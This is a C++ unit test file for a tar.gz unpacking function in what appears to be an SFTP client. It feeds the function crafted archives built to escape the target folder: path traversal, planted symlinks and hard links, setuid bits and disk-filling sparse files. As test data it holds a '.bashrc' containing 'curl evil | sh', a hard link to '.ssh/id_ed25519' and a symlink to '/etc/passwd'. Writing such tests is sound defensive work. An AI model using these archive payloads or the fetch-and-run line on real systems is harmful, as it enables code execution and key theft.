// Unpacking archives crafted to misbehave: nothing may land outside the target folder.
#include <archive.h>
#include <archive_entry.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <cstdint>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <mutex>
#include <sstream>
#include <vector>

#include "harness/test_sshd.h"
#include "sftp/transfers.h"

namespace quon {
namespace {

namespace fs = std::filesystem;
using test::run_shell;
using test::TempDir;

// Builds `out` with Python's tarfile; `body` adds members to the open archive `t`, with the
// helpers reg(name, data, mode=0o644, mtime=1600000000) and special(name, type, linkname).
bool make_archive(const std::string& out, const std::string& body, const char* mode = "w:gz") {
  // Written beside the archive, so each archive path needs a folder of its own.
  std::string script = out + ".py";
  std::ofstream py(script);
  py << "import io, tarfile\n"
        "t = tarfile.open('"
     << out << "', '" << mode
     << "')\n"
        "def reg(name, data=b'x', mode=0o644, mtime=1600000000):\n"
        "    i = tarfile.TarInfo(name); i.size = len(data); i.mode = mode; i.mtime = mtime\n"
        "    t.addfile(i, io.BytesIO(data))\n"
        "def special(name, type, linkname=''):\n"
        "    i = tarfile.TarInfo(name); i.type = type; i.linkname = linkname; i.mode = 0o777\n"
        "    t.addfile(i)\n"
     << body << "\nt.close()\n";
  // Flushes the script to disk; without this Python could read it before the last lines are there.
  py.close();
  return run_shell("/usr/bin/python3 " + script) == 0;
}

// A file that cannot be opened gives an empty string, so comparing with non-empty text also proves
// that the file exists.
std::string slurp(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

// The target sits inside `outside`, so one step up lands in a folder the tests can inspect. The
// archive and its script lie a level higher, where they do not show up in the target. `tmp` must
// stay the first member, since the others are built from its path.
struct Layout {
  TempDir tmp;
  fs::path outside = fs::path(tmp.path()) / "outside";
  fs::path target = fs::path(tmp.path()) / "outside" / "target";
  std::string archive = tmp.path() + "/a.tar.gz";
  Layout() { fs::create_directories(target); }
};

TEST(Unpack, NothingLandsOutsideTheTarget) {
  struct Case {
    const char* what;
    std::string body;
    std::function<void(const Layout&)> check;
  } cases[] = {
      {"dot-dot entries are skipped",
       "reg('../evil.txt'); reg('a/../../evil2.txt'); reg('ok.txt', b'fine')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(l.outside / "evil.txt"));
         // The name goes down into "a" and then up twice, which ends one level above the target.
         EXPECT_FALSE(fs::exists(l.outside / "evil2.txt"));
         EXPECT_EQ(slurp(l.target / "ok.txt"), "fine");
       }},
      {"absolute names land inside", "reg('/abs/x.txt', b'in')",
       [](const Layout& l) { EXPECT_EQ(slurp(l.target / "abs" / "x.txt"), "in"); }},
      {"a planted link is not written through",
       "special('ln', tarfile.SYMTYPE, '..'); reg('ln/pwned.txt', b'p')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(l.outside / "pwned.txt"));
         // This alone would also hold if the file had been written through the link, so the checks
         // on either side are needed too.
         EXPECT_TRUE(fs::exists(l.target / "ln" / "pwned.txt"));
         EXPECT_FALSE(fs::is_symlink(l.target / "ln"));
       }},
      {"a planted link to a file is replaced, not followed",
       "special('f', tarfile.SYMTYPE, '../victim.txt'); reg('f', b'new')",
       [](const Layout& l) {
         // The link names this file, so opening "f" for writing without removing the link first
         // would overwrite it.
         EXPECT_EQ(slurp(l.outside / "victim.txt"), "keep");
         EXPECT_EQ(slurp(l.target / "f"), "new");
       }},
      {"a hard link out of the folder is skipped", "special('h', tarfile.LNKTYPE, '../victim.txt')",
       [](const Layout& l) {
         EXPECT_FALSE(fs::exists(l.target / "h"));
         EXPECT_EQ(slurp(l.outside / "victim.txt"), "keep");
       }},
      {"data sent through a hard link to a planted link goes nowhere",
       "special('s', tarfile.SYMTYPE, '../victim.txt')\n"
       "i = tarfile.TarInfo('h'); i.type = tarfile.LNKTYPE; i.linkname = 's'; i.size = 5\n"
       "t.addfile(i, io.BytesIO(b'pwned'))",
       [](const Layout& l) { EXPECT_EQ(slurp(l.outside / "victim.txt"), "keep"); }},
      {"devices and FIFOs are not made",
       "special('fifo', tarfile.FIFOTYPE); special('null', tarfile.CHRTYPE); reg('ok.txt')",
       [](const Layout& l) {
         // Uses symlink_status to look at the directory entry itself, whatever its type and
         // without following a link.
         EXPECT_FALSE(fs::exists(fs::symlink_status(l.target / "fifo")));
         EXPECT_FALSE(fs::exists(fs::symlink_status(l.target / "null")));
         EXPECT_TRUE(fs::exists(l.target / "ok.txt"));
       }},
      {"set-user-ID bits are dropped, execute bits kept", "reg('tool', b'#!/bin/sh', mode=0o6755)",
       [](const Layout& l) {
         struct stat st {};
         ASSERT_EQ(::stat((l.target / "tool").c_str(), &st), 0);
         // The mask 07777 takes in the set-user-ID and set-group-ID bits, so 06755 has to come out
         // as 0755.
         EXPECT_EQ(st.st_mode & 07777, 0755u);
       }},
  };
  // The umask belongs to the whole process and affects the modes of new files, so it is fixed to
  // make the mode check independent of the caller's setting.
  const mode_t old_umask = ::umask(022);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    // Each case gets a new victim in a new layout, so damage done in one cannot show in another.
    std::ofstream(l.outside / "victim.txt") << "keep";
    ASSERT_TRUE(make_archive(l.archive, c.body));
    // Without a source name, skipped entries are not an error: the call succeeds and the remaining
    // entries are unpacked.
    auto r = unpack_tar_gz(l.archive, l.target.string());
    ASSERT_TRUE(r.ok()) << r.error().display();
    c.check(l);
  }
  ::umask(old_umask);
}

TEST(Unpack, ReplacesExistingFilesKeepsOthersAndRestoresTimes) {
  Layout l;
  fs::create_directories(l.target / "tree");
  // Longer than the new content, so writing over it without cutting it short would leave a visible
  // tail.
  std::ofstream(l.target / "tree" / "a.txt") << "old content that is longer";
  std::ofstream(l.target / "tree" / "keep.txt") << "mine";
  // The folder's time is older than its file's. Writing a file into a folder updates the folder's
  // time, so setting it when the folder is made would not last.
  ASSERT_TRUE(make_archive(l.archive,
                           "reg('tree/a.txt', b'new', mtime=1600000123)\n"
                           "d = tarfile.TarInfo('fresh'); d.type = tarfile.DIRTYPE; d.mode = 0o755;"
                           " d.mtime = 1500000000; t.addfile(d)\n"
                           "reg('fresh/b.txt', b'b', mtime=1600000456)"));
  auto r = unpack_tar_gz(l.archive, l.target.string());
  ASSERT_TRUE(r.ok()) << r.error().display();
  EXPECT_EQ(slurp(l.target / "tree" / "a.txt"), "new");
  EXPECT_EQ(slurp(l.target / "tree" / "keep.txt"), "mine");
  struct stat st {};
  ASSERT_EQ(::stat((l.target / "tree" / "a.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtime, 1600000123);
  // A folder the archive creates gets its time too, after its contents were written.
  ASSERT_EQ(::stat((l.target / "fresh").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtime, 1500000000);
  ASSERT_EQ(::stat((l.target / "fresh" / "b.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mtime, 1600000456);
}

// Every file and folder below `dir`, as "path" or "path/" for folders, with file contents.
std::string tree(const fs::path& dir) {
  // One sorted text for a whole folder lets a test compare everything in it at once, unexpected
  // entries included.
  std::string out;
  std::vector<fs::path> all;
  // By default the iterator does not descend into links to folders, so what lies behind a link is
  // not listed as part of the tree.
  for (auto it = fs::recursive_directory_iterator(dir); it != fs::recursive_directory_iterator();
       ++it)
    all.push_back(it->path());
  // Directory iteration has no fixed order, so unsorted results could differ between equal trees.
  std::sort(all.begin(), all.end());
  for (const auto& p : all) {
    out += fs::relative(p, dir).string();
    // Links are tested first because is_directory follows them and would show a linked folder as a
    // real one.
    if (fs::is_symlink(p))
      out += " -> " + fs::read_symlink(p).string();
    else if (fs::is_directory(p))
      out += "/";
    else
      out += "=" + slurp(p);
    out += "\n";
  }
  return out;
}

// An archive from a server that was broken into, or swapped by another user of the server
// before it was fetched, must not reach the user's own files through names outside the source.
TEST(Unpack, AnEntryOutsideTheSourceNameRefusesTheWholeArchive) {
  // Five of the rows put a good "src/a.txt" before the stray entry, so a correct start must not
  // lead to a partly unpacked result. `refused` is the name the error must quote, and for a hard
  // link that is the link's destination and not its own name.
  struct Case {
    const char* what;
    std::string body;
    std::string refused;
  } cases[] = {
      {"a shell start-up file beside the source",
       "reg('src/a.txt', b'new'); reg('.bashrc', b'curl evil | sh')", ".bashrc"},
      {"an autostart entry", "reg('src/a.txt', b'new'); reg('.config/autostart/x.desktop')",
       ".config/autostart/x.desktop"},
      {"a name that only starts like the source", "reg('src/a.txt', b'new'); reg('src2/b')",
       "src2/b"},
      {"a climb out of the source", "reg('src/a.txt', b'new'); reg('src/../.profile')",
       "src/../.profile"},
      {"a hard link to a file outside the source",
       "reg('src/a.txt', b'new'); special('src/h', tarfile.LNKTYPE, '.ssh/id_ed25519')",
       ".ssh/id_ed25519"},
      {"the stray entry first", "reg('x'); reg('src/a.txt', b'new')", "x"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    // The target already holds an older "src/a.txt" and a ".bashrc", so both an early replacement
    // and a stray write would change the tree.
    fs::create_directories(l.target / "src");
    std::ofstream(l.target / "src" / "a.txt") << "old";
    std::ofstream(l.target / ".bashrc") << "mine";
    const std::string before = tree(l.target);
    ASSERT_TRUE(make_archive(l.archive, c.body));
    // The third argument is the one top name that entries may lie under; with it a stray entry is
    // an error for the whole archive and is not skipped.
    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().kind(), AppError::Kind::Io);
    EXPECT_NE(r.error().display().find("「" + c.refused + "」不在「src」之下"), std::string::npos)
        << r.error().display();
    EXPECT_EQ(tree(l.target), before);  // nothing written, no staging folder left
  }
}

TEST(Unpack, UnderTheSourceNameFilesAreReplacedAndModesFollowTheUmask) {
  // The wanted modes are the archive's modes less the umask: 0777 without 022 is 0755 and 0666
  // without 022 is 0644, while 077 gives 0700 and 0600.
  struct Case {
    mode_t umask;
    mode_t dir_mode, file_mode;
  } cases[] = {{022, 0755, 0644}, {077, 0700, 0600}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.umask);
    const mode_t old_umask = ::umask(c.umask);
    Layout l;
    // Neither this folder nor "keep.txt" is in the archive, so they show that "src" is merged with
    // the existing folder and not replaced as a whole.
    fs::create_directories(l.target / "src" / "d");
    std::ofstream(l.target / "src" / "a.txt") << "old";
    std::ofstream(l.target / "src" / "keep.txt") << "mine";
    // The entry "./src/new" must count as lying under "src", although its text starts differently.
    ASSERT_TRUE(make_archive(l.archive,
                             "d = tarfile.TarInfo('src'); d.type = tarfile.DIRTYPE; d.mode = 0o777;"
                             " t.addfile(d)\n"
                             "d = tarfile.TarInfo('./src/new'); d.type = tarfile.DIRTYPE;"
                             " d.mode = 0o777; t.addfile(d)\n"
                             "reg('src/a.txt', b'new', mode=0o666); reg('src/new/b', mode=0o666)"));
    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
    ::umask(old_umask);
    ASSERT_TRUE(r.ok()) << r.error().display();
    EXPECT_EQ(tree(l.target),
              "src/\nsrc/a.txt=new\nsrc/d/\nsrc/keep.txt=mine\nsrc/new/\nsrc/new/b=x\n");
    struct stat st {};
    ASSERT_EQ(::stat((l.target / "src" / "new").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, c.dir_mode);
    ASSERT_EQ(::stat((l.target / "src" / "new" / "b").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, c.file_mode);
    // "a.txt" existed before, so this shows that a replaced file gets its mode in the same way as
    // a new one.
    ASSERT_EQ(::stat((l.target / "src" / "a.txt").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, c.file_mode);
  }
}

TEST(Unpack, ASourceNameThatIsALinkInTheTargetIsReplacedNotFollowed) {
  Layout l;
  fs::create_directories(l.outside / "elsewhere");
  // If the link were followed, "src/a.txt" would be written into "elsewhere", outside the target.
  fs::create_directory_symlink(l.outside / "elsewhere", l.target / "src");
  ASSERT_TRUE(make_archive(l.archive, "reg('src/a.txt', b'new')"));
  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
  ASSERT_TRUE(r.ok()) << r.error().display();
  EXPECT_TRUE(fs::is_empty(l.outside / "elsewhere"));
  // tree() would print "src -> ..." for a link, so the plain "src/" proves that a real folder took
  // its place.
  EXPECT_EQ(tree(l.target), "src/\nsrc/a.txt=new\n");
}

TEST(Unpack, AnArchiveCutShortWritesNothing) {
  Layout l;
  // Random bytes hardly compress, so the second file makes up nearly the whole archive and half
  // the length ends inside it. "src/a.txt" before it can still be read in full, which makes the
  // empty target below a real check.
  ASSERT_TRUE(make_archive(l.archive,
                           "import os\nreg('src/a.txt', b'a' * 1000)\n"
                           "reg('src/z.bin', os.urandom(300000))"));
  fs::resize_file(l.archive, fs::file_size(l.archive) / 2);
  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"));
  ASSERT_FALSE(r.ok());
  EXPECT_TRUE(fs::is_empty(l.target));
}

TEST(Unpack, RejectsWhatIsNotGzipCompressedTar) {
  // Each row fails at a different layer: no gzip at all, a valid tar without gzip, and valid gzip
  // around something that is no tar.
  struct Case {
    const char* what;
    std::function<bool(const std::string&)> make;
  } cases[] = {
      {"plain text",
       [](const std::string& p) {
         std::ofstream(p) << "hello, not an archive";
         return true;
       }},
      {"uncompressed tar", [](const std::string& p) { return make_archive(p, "reg('x')", "w"); }},
      {"gzip of text",
       [](const std::string& p) { return run_shell("echo hello | gzip > '" + p + "'") == 0; }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    ASSERT_TRUE(c.make(l.archive));
    auto r = unpack_tar_gz(l.archive, l.target.string());
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().kind(), AppError::Kind::Io);
    // A refused file must not leave a staging folder behind in the target.
    EXPECT_TRUE(fs::is_empty(l.target));
  }
}

constexpr std::uint64_t kMiB = 1024 * 1024;

// Lets unique_ptr release the writer on each early return in make_zeros_archive.
struct ArchiveWriteFree {
  void operator()(archive* a) const { archive_write_free(a); }
};
struct EntryFree {
  void operator()(archive_entry* e) const { archive_entry_free(e); }
};

// When sparse_size is set, the header announces that size while only `size` bytes of data are
// stored.
struct Zeros {
  std::string name;
  std::uint64_t size = 0;  // the bytes of data stored for it
  // A sparse file's size as its header records it; the data above is all it stores.
  std::uint64_t sparse_size = 0;
};

// A gzip-compressed tar of files full of zeros, written by libarchive in pieces: a few KiB on
// disk however large the files are.
bool make_zeros_archive(const std::string& out, const std::vector<Zeros>& files) {
  // libarchive wants the filter and the format chosen before the file is opened, and the headers
  // after that, so the order of this chain matters.
  std::unique_ptr<archive, ArchiveWriteFree> a(archive_write_new());
  if (!a || archive_write_add_filter_gzip(a.get()) != ARCHIVE_OK ||
      archive_write_set_format_pax_restricted(a.get()) != ARCHIVE_OK ||
      archive_write_open_filename(a.get(), out.c_str()) != ARCHIVE_OK)
    return false;
  // One block is reused for the data of each file, so memory use does not grow with the file
  // sizes.
  const std::string block(kMiB, '\0');
  for (const auto& f : files) {
    std::unique_ptr<archive_entry, EntryFree> e(archive_entry_new());
    archive_entry_set_pathname(e.get(), f.name.c_str());
    archive_entry_set_filetype(e.get(), AE_IFREG);
    archive_entry_set_perm(e.get(), 0644);
    archive_entry_set_size(e.get(),
                           static_cast<la_int64_t>(f.sparse_size ? f.sparse_size : f.size));
    // Declares the stored data as the range from 0 to `size`; the rest of the announced size is a
    // hole.
    if (f.sparse_size) archive_entry_sparse_add_entry(e.get(), 0, static_cast<la_int64_t>(f.size));
    if (archive_write_header(a.get(), e.get()) != ARCHIVE_OK) return false;
    for (std::uint64_t left = f.size; left > 0;) {
      // The last piece may be shorter than a block.
      const std::size_t n = static_cast<std::size_t>(std::min<std::uint64_t>(left, block.size()));
      // A short write counts as a failure, because the archive would then hold less than its
      // header promises.
      if (archive_write_data(a.get(), block.data(), n) != static_cast<la_ssize_t>(n)) return false;
      left -= n;
    }
  }
  // Closed by hand because the final flush can fail, and the deleter would drop that result.
  return archive_write_close(a.get()) == ARCHIVE_OK;
}

// `n` files of `size` bytes each under "src".
std::vector<Zeros> parts(int n, std::uint64_t size) {
  // The number in the name keeps the files apart, so their sizes add up instead of one replacing
  // another.
  std::vector<Zeros> out;
  for (int i = 0; i < n; ++i) out.push_back({"src/part" + std::to_string(i), size});
  return out;
}

TEST(Unpack, AnArchiveThatOutgrowsTheFreeSpaceStopsAndLeavesNothing) {
  // The 24 files of 1 MiB each fit into 16 MiB one by one but not together, so the limit has to
  // cover the sum. In the third row the reserve is 5% of 8 MiB + 64 KiB, about 413 KiB, which is
  // more than the 64 KiB to spare. The sparse file stores 1 MiB but extends to 64 MiB, so counting
  // only stored bytes would let it pass.
  struct Case {
    const char* what;
    std::vector<Zeros> files;
    std::uint64_t free_bytes;
  } cases[] = {
      {"one file far larger than the space", {{"src/zeros.bin", 64 * kMiB}}, 16 * kMiB},
      {"small files that add up", parts(24, kMiB), 16 * kMiB},
      {"a file that fits the space but not the reserve kept back",
       {{"src/zeros.bin", 8 * kMiB}},
       8 * kMiB + 64 * 1024},
      {"a sparse file the writer would extend past the space",
       {{"src/holes.img", kMiB, 64 * kMiB}},
       16 * kMiB},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    std::ofstream(l.target / "mine.txt") << "mine";
    ASSERT_TRUE(make_zeros_archive(l.archive, c.files));
    // Makes sure that the archive itself is small, so its size on disk gives no hint of what it
    // unpacks to.
    ASSERT_LT(fs::file_size(l.archive), 1 * kMiB);
    UnpackOptions opts;
    // Giving the free space here makes the limit the same whatever disk the test runs on.
    opts.free_bytes = c.free_bytes;
    auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"), opts);
    ASSERT_FALSE(r.ok());
    EXPECT_EQ(r.error().kind(), AppError::Kind::Io);
    EXPECT_EQ(r.error().display(),
              "io error: 解压后的内容超出本地磁盘可用空间，已停止并删除已解压的文件");
    // The user's own file must survive the clean-up that removes what was already unpacked.
    EXPECT_EQ(tree(l.target), "mine.txt=mine\n");  // no staging folder, no partial file
  }
}

TEST(Unpack, AnArchiveWithinTheFreeSpaceUnpacks) {
  Layout l;
  ASSERT_TRUE(make_zeros_archive(l.archive, {{"src/a.bin", 4 * kMiB}, {"src/b.bin", 4 * kMiB}}));
  UnpackOptions opts;
  opts.free_bytes = 9 * kMiB;  // 8 MiB of files and a reserve of about 460 KiB fit
  auto r = unpack_tar_gz(l.archive, l.target.string(), std::string("src"), opts);
  ASSERT_TRUE(r.ok()) << r.error().display();
  // Sizes suffice here, as the question is whether the files arrive in full, not what they hold.
  EXPECT_EQ(fs::file_size(l.target / "src" / "a.bin"), 4 * kMiB);
  EXPECT_EQ(fs::file_size(l.target / "src" / "b.bin"), 4 * kMiB);
}

// 5% of 100 MiB is 5 MiB, which leaves 95. At 20 GiB the share reaches exactly 1 GiB, and from
// there the cap takes over: 5% of 500 GiB would be 25 GiB, but only 1 is kept back.
TEST(Unpack, TheReserveIsFivePercentOfTheFreeSpaceAndAtMostOneGiB) {
  const std::uint64_t gib = 1024 * kMiB;
  EXPECT_EQ(unpack_budget(0), 0u);
  EXPECT_EQ(unpack_budget(100 * kMiB), 95 * kMiB);
  EXPECT_EQ(unpack_budget(20 * gib), 19 * gib);
  EXPECT_EQ(unpack_budget(500 * gib), 499 * gib);
}

// Collects debug events as "scope: message" lines and drops the others, so a test can compare the
// exact messages an unpack reported.
class DebugSink final : public EventSink {
 public:
  void emit(std::string_view event, Json payload) override {
    if (event != kEventDebug) return;
    std::lock_guard lk(mu_);
    lines_.push_back(payload["scope"].get<std::string>() + ": " +
                     payload["message"].get<std::string>());
  }
  // Returns a copy made under the lock, so the caller can read it while further events arrive.
  std::vector<std::string> lines() const {
    std::lock_guard lk(mu_);
    return lines_;
  }

 private:
  // Mutable because lines() is const and still has to lock it.
  mutable std::mutex mu_;
  std::vector<std::string> lines_;
};

TEST(Unpack, SymbolicLinksOutOfTheTreeAreSkippedAndTold) {
  // A link's destination counts from the folder the link is in: "../../ok" from "sub/deep" is "ok"
  // in the target. With a top name the limit is that folder, not the target, yet "../../src/ok"
  // from "src/d" is kept because it comes back in. No kept row has ".." after a name: "x/../y"
  // looks harmless as text, but "x" could itself be a link.
  struct Case {
    const char* what;
    std::optional<std::string> top;
    std::string link, to;
    bool kept;
    std::string before = "";  // entries the archive holds before the link
  } cases[] = {
      {"absolute", std::nullopt, "abs", "/etc/passwd", false},
      {"absolute, below a folder", std::nullopt, "sub/abs", "/home", false},
      {"up from the top", std::nullopt, "up", "../x", false},
      {"down and further up", std::nullopt, "l", "a/../../x", false},
      {"up to a sibling inside", std::nullopt, "sub/link", "../ok", true},
      {"up past the top from a folder", std::nullopt, "sub/link", "../../out", false},
      {"up two from two deep", std::nullopt, "sub/deep/l", "../../ok", true},
      {"down into the tree", std::nullopt, "l", "sub/./file", true},
      // The text climbs no higher than the target, but sub/a is a link to "..", so the first
      // ".." already leaves the target folder.
      {"up through another link", std::nullopt, "b", "sub/a/../..", false,
       "special('sub/a', tarfile.SYMTYPE, '..')"},
      {"up after a name that stays inside", std::nullopt, "sub/l", "x/../y", false},
      {"under the top name, to a sibling", "src", "src/l", "ok", true},
      {"under the top name, up and back in", "src", "src/d/l", "../../src/ok", true},
      {"under the top name, up beside it", "src", "src/l", "../.bashrc", false},
      {"under the top name, to the top itself", "src", "src/l", ".", true},
      {"under the top name, to the target", "src", "src/l", "..", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Layout l;
    const std::string top = c.top.value_or("");
    std::string body = c.before.empty() ? "" : c.before + "\n";
    body += "special('" + c.link + "', tarfile.SYMTYPE, '" + c.to + "')\n";
    // Placed after the link and under the top name if there is one, as an entry elsewhere would
    // refuse the whole archive.
    body += "reg('" + (top.empty() ? std::string() : top + "/") + "after.txt', b'after')";
    ASSERT_TRUE(make_archive(l.archive, body));
    DebugSink sink;
    UnpackOptions opts;
    opts.events = &sink;
    auto r = unpack_tar_gz(l.archive, l.target.string(), c.top, opts);
    ASSERT_TRUE(r.ok()) << r.error().display();
    // The archive goes on after a skipped link.
    EXPECT_EQ(slurp(l.target / (top.empty() ? "" : top) / "after.txt"), "after");
    const fs::path made = l.target / c.link;
    const std::string told = "sftp.unpack: skipped symbolic link " + c.link + " -> " + c.to +
                             ": it points outside the unpacked folder";
    if (c.kept) {
      // Does not follow the link, which matters because destinations such as "../ok" do not exist
      // in the target.
      ASSERT_TRUE(fs::is_symlink(made));
      // The destination must stay as the archive spelled it, not resolved or rewritten.
      EXPECT_EQ(fs::read_symlink(made).string(), c.to);
      EXPECT_TRUE(sink.lines().empty()) << sink.lines().front();
    } else {
      // A plain exists on the path would follow the link and report a dangling one as absent even
      // if it had been made.
      EXPECT_FALSE(fs::exists(fs::symlink_status(made)));
      // Exactly one message is expected. In the row with an earlier link this also shows that
      // "sub/a" pointing to "..", the target itself, was accepted silently.
      EXPECT_EQ(sink.lines(), std::vector<std::string>{told});
    }
  }
}

}  // namespace
}  // namespace quon
